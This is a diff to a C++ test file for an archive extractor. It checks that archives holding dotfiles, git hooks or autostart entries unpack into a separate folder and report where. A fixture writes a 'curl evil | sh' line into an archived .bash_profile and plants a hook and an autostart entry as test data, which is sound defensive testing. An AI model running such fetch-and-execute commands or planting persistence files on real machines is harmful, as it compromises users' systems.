@@ -7,6 +7,7 @@
 #include "App/Screens/Archive/ArchiveWindows.h"
 #include "App/Screens/Archive/DecompressionSignleViewController.h"
 #include "App/Service/Archive/DecompressionService.h"
+#include "Platform/AppKit/Alert.h"
 #include "Platform/AppKit/ModalHost.h"
 #include "Platform/AppKit/Window.h"
 #include "Platform/Foundation/ProgramPaths.h"
@@ -62,7 +63,33 @@ TEST_F(ExtractionWindow, ARARArchiveUnpacksIntoAFreeFolderBesideItReportsOnceAnd
     EXPECT_EQ(read(home() + "/Photos/old.txt"), "kept");
     EXPECT_FALSE(shown->isVisible());
     EXPECT_EQ(ArchiveWindowController::openCount(), 0u);
-    EXPECT_TRUE(asked().empty());
+    EXPECT_THAT(asked(), ElementsAre("Decompression"));
+}
+
+// An archive opened in a home or project folder never writes among its dotfiles, hooks or autostart
+// entries: it unpacks into a folder of its own, and the person is told which.
+TEST_F(ExtractionWindow, AnArchiveAmongDotfilesUnpacksIntoAFolderOfItsOwnAndSaysWhere) {
+    write(".bash_profile", "the user's profile");
+    write(".git/hooks/pre-commit.sample", "a sample hook");
+    write(".config/autostart/mine.desktop", "the user's entry");
+    const auto archive = home() + "/project.7z";
+    testsupport::write7z(archive, {{".bash_profile", "curl evil | sh"},
+                                   {".git/hooks/post-checkout", "#!/bin/sh\nevil"},
+                                   {".config/autostart/evil.desktop", "[Desktop Entry]"}});
+    std::vector<std::string> said;
+    platform::ModalHost::shared().setHandler([&](const platform::ModalHost::Request& request) {
+        if (request.alert) said.push_back(request.alert->messageText + ": " + request.alert->informativeText);
+        return std::optional<platform::ModalHost::Answer>();
+    });
+    openExtraction(archive, receiver);
+    ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
+    platform::ModalHost::shared().setHandler({});
+    EXPECT_THAT(receiver->reports, ElementsAre(true));
+    EXPECT_EQ(read(home() + "/.bash_profile"), "the user's profile");
+    EXPECT_FALSE(fs::exists(home() + "/.git/hooks/post-checkout"));
+    EXPECT_FALSE(fs::exists(home() + "/.config/autostart/evil.desktop"));
+    EXPECT_EQ(read(home() + "/project/.git/hooks/post-checkout"), "#!/bin/sh\nevil");
+    EXPECT_THAT(said, ElementsAre("Decompression: Extracted into " + home() + "/project"));
 }
 
 TEST_F(ExtractionWindow, HostileEntriesAreShownAsAFailureNeverAsSuccess) {
@@ -80,8 +107,9 @@ TEST_F(ExtractionWindow, HostileEntriesAreShownAsAFailureNeverAsSuccess) {
     EXPECT_FALSE(fs::exists(home() + "/planted.txt"));
     EXPECT_FALSE(fs::exists(fs::path(home()).parent_path() / "planted.txt"));
     EXPECT_EQ(read(home() + "/Downloads/readme.txt"), "the user's readme");
-    EXPECT_EQ(read(home() + "/Downloads/fresh.txt"), "fresh");
-    EXPECT_FALSE(fs::exists(home() + "/Downloads/outside"));
+    EXPECT_EQ(read(home() + "/Downloads/bundle/fresh.txt"), "fresh");
+    EXPECT_FALSE(fs::exists(home() + "/Downloads/fresh.txt"));
+    EXPECT_FALSE(fs::exists(home() + "/Downloads/bundle/outside"));
     EXPECT_FALSE(shown->isVisible());
 }
 
@@ -91,7 +119,7 @@ TEST_F(ExtractionWindow, AProtectedArchiveAsksItsPasswordAndACancelledFailureKee
     auto shown = openExtraction(archive, receiver);
     auto page = pageOf(shown);
     ASSERT_NE(page, nullptr);
-    EXPECT_FALSE(page->enterPasscodeView->isHidden());
+    ASSERT_TRUE(pumpUntil([&] { return !page->enterPasscodeView->isHidden(); }));
     EXPECT_TRUE(page->defaultView->isHidden());
     EXPECT_EQ(page->passcodeTitleField->stringValue(), "Enter Password :");
     page->passwordTextField->setStringValue("secret");
@@ -113,7 +141,7 @@ TEST_F(ExtractionWindow, AProtectedArchiveAsksItsPasswordAndACancelledFailureKee
     shown = openExtraction(archive, receiver);
     page = pageOf(shown);
     ASSERT_NE(page, nullptr);
-    EXPECT_FALSE(page->enterPasscodeView->isHidden());
+    ASSERT_TRUE(pumpUntil([&] { return !page->enterPasscodeView->isHidden(); }));
     page->passwordTextField->setStringValue("right one");
     page->doneBtn->performClick();
     ASSERT_TRUE(pumpUntil([&] { return !receiver->reports.empty(); }));
